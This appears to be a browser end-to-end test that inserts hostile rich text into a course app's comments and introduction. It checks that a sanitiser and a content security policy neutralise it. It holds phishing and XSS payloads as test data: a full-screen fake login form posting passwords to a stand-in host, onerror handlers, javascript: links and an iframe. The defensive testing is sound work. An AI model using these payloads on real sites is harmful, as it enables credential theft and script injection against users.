// Hostile rich text in Chromium: a comment that tries to cover the screen with a password form
// posting elsewhere, and an operator text with a frame, foreign pictures and script links. Each
// is shown as formatted text only; and the page's content policy refuses what got past anyway.
import { eq } from 'drizzle-orm';
import { afterEach, describe, expect, it } from 'vitest';
import { courseComments, courses, users } from '../server/src/db/schema';
import { keepScreenshot } from './src/browser';
import { startJourney, type Journey } from './src/journey';
import { text } from './src/screen';

const COURSE = '#/pages/index/courseDetail/courseDetail';

/**
 * Each fragment tries another way out: a form pinned over the screen, an event handler, a script
 * link, and a class name that would borrow the app's own overlay styling. Every script that could
 * run sets __owned to its own number, so a value other than null tells which one did, such as 1
 * for the picture's handler.
 */
const HOSTILE_COMMENT =
  '<form action="//x.example/s" style="position:fixed;inset:0;z-index:9999;background:#fff">' +
  '<b>请重新登录</b><input type=password name=p><button>登录</button></form>' +
  '<img src=x onerror="window.__owned=1"><a href="javascript:window.__owned=2">领取</a>' +
  '<span class="van-overlay" style="display:block">遮罩</span>';

/**
 * Mixes what has to survive (heading, paragraph, https link, list, the site's own picture) with
 * what has to go, so stripping everything would fail as well.
 */
const HOSTILE_INTRO =
  '<h2 style="position:fixed;inset:0" onclick="window.__owned=3">课程亮点</h2>' +
  '<p>正文<a href="https://learn.example.org/more">延伸阅读</a><a href="javascript:window.__owned=4">坏链接</a></p>' +
  '<ul><li>第一条</li></ul>' +
  '<img alt="外站图" src="https://x.example/track.png"><img alt="本站图" src="/static/seed/course-1.svg">' +
  '<iframe src="https://x.example/"></iframe><svg><a href="javascript:1"><text>图</text></a></svg>';

let journey: Journey | undefined;
afterEach(async () => {
  await journey?.close();
  journey = undefined;
});

describe('rich text', () => {
  it('shows a hostile comment and introduction as formatted text that covers nothing and posts nowhere', async () => {
    journey = await startJourney({ returning: true });
    const j = journey;
    const { page } = j;
    const db = j.server.db.db;
    const [course] = await db.select({ id: courses.id }).from(courses).limit(1);
    const [writer] = await db.select({ id: users.id }).from(users).limit(1);
    // Both texts are written straight to the tables, so no endpoint alters them on the way in and
    // the test sees how they are handled from there on.
    await db.update(courses).set({ intro: HOSTILE_INTRO }).where(eq(courses.id, course.id));
    await db
      .insert(courseComments)
      .values({ courseId: course.id, userId: writer.id, content: HOSTILE_COMMENT });

    let response: Awaited<ReturnType<typeof page.goto>> = null;
    // The listener has to be in place before startAt, because the document's response arrives
    // during that navigation; its headers are read near the end.
    page.on('response', (r) => {
      if (r.request().resourceType() === 'document') response = r;
    });
    await j.startAt(`${COURSE}?id=${course.id}`);
    await text(page, '课程亮点').waitFor();
    await page.getByRole('tab', { name: /^评论/ }).filter({ visible: true }).click();
    // The words of the comment are expected on screen: only the markup around them is dropped.
    await text(page, '请重新登录').waitFor();
    await keepScreenshot(page, 'hostile-rich-text');

    const seen = await page.evaluate(() => {
      // querySelector takes the first comment, so this relies on the inserted one standing at the
      // top of the list. The exact HTML compared below would show another one.
      const comment = document.querySelector('.comment__content')!;
      const intro = document.querySelector('.course-intro__content')!;
      const all = [comment, intro];
      // Nothing inside is taken out of the flow or drawn beyond its own box.
      const escapes = (box: Element) => {
        // The element's own box is the limit, with 1 px of tolerance on each side for fractional
        // layout.
        const outer = box.getBoundingClientRect();
        return [...box.querySelectorAll('*')].filter((e) => {
          const r = e.getBoundingClientRect();
          const { position } = getComputedStyle(e);
          const outside =
            r.left < outer.left - 1 ||
            r.right > outer.right + 1 ||
            r.top < outer.top - 1 ||
            r.bottom > outer.bottom + 1;
          // The computed position is read, so placement that comes from a class in a stylesheet
          // counts as much as an inline style.
          return position === 'fixed' || position === 'absolute' || outside;
        }).length;
      };
      // Elements cannot leave evaluate, as its result is serialised, so everything is reduced to
      // numbers and strings here. The arrays hold the comment first and the introduction second.
      return {
        forms: all.map((e) => e.querySelectorAll('form, input, button, iframe, svg').length),
        styled: all.map((e) => e.querySelectorAll('[style], [class], [onclick], [onerror]').length),
        escaping: all.map(escapes),
        commentHeight: comment.getBoundingClientRect().height / window.innerHeight,
        commentHtml: comment.innerHTML,
        links: [...intro.querySelectorAll('a')].map((a) => a.getAttribute('href')),
        pictures: [...intro.querySelectorAll('img')].map((i) => i.getAttribute('alt')),
        heading: intro.querySelector('h2')?.textContent,
        list: intro.querySelectorAll('ul > li').length,
        owned: (window as unknown as { __owned?: number }).__owned ?? null,
      };
    });
    expect(seen.forms).toEqual([0, 0]);
    expect(seen.styled).toEqual([0, 0]);
    expect(seen.escaping).toEqual([0, 0]);
    // Less than a fifth of the window's height, so the comment has not been stretched over the
    // screen.
    expect(seen.commentHeight).toBeLessThan(0.2);
    // Tags that are not allowed go but their text stays: 登录 comes from the button and 领取 from the
    // link. The span is kept without its class and style.
    expect(seen.commentHtml).toBe('<b>请重新登录</b>登录领取<span>遮罩</span>');
    // An introduction keeps its links, unlike a comment. The script link remains as an element
    // without href, hence null, and the link inside the svg is gone along with it.
    expect(seen.links).toEqual(['https://learn.example.org/more', null]);
    expect(seen.pictures).toEqual(['本站图']);
    expect([seen.heading, seen.list]).toEqual(['课程亮点', 1]);
    expect(seen.owned).toBeNull();

    // What slips past the sanitiser is still refused by the page's content policy.
    const headers = await response!.allHeaders();
    expect(headers['content-security-policy']).toContain("form-action 'self'");
    // Form and script are built directly in the page, which bypasses the sanitiser and leaves the
    // content policy as the only barrier.
    const refusals = await page.evaluate(async () => {
      const violated: string[] = [];
      // Registered before the two attempts, since a violation reported earlier would be lost.
      document.addEventListener('securitypolicyviolation', (e) =>
        violated.push(e.effectiveDirective),
      );
      const form = document.createElement('form');
      form.action = 'https://x.example/s';
      form.method = 'post';
      document.body.append(form);
      // If this were allowed, the page would leave for the other address; the address check after
      // the evaluation confirms that it stayed.
      form.submit();
      const script = document.createElement('script');
      script.textContent = 'window.__owned = 5';
      document.body.append(script);
      // Violation events are delivered asynchronously, so the list is read only after a short
      // wait. Sorting it then makes the comparison independent of their order.
      await new Promise((resolve) => setTimeout(resolve, 300));
      return {
        violated: violated.sort(),
        owned: (window as unknown as { __owned?: number }).__owned ?? null,
      };
    });
    // Exactly one refusal for each attempt, and null shows that the inline script, which would
    // have set 5, did not run.
    expect(refusals).toEqual({ violated: ['form-action', 'script-src-elem'], owned: null });
    expect(j.address()).toMatch(/^#\/pages\/index\/courseDetail\/courseDetail\?/);
    expect(j.pageErrors).toEqual([]);
  });
});
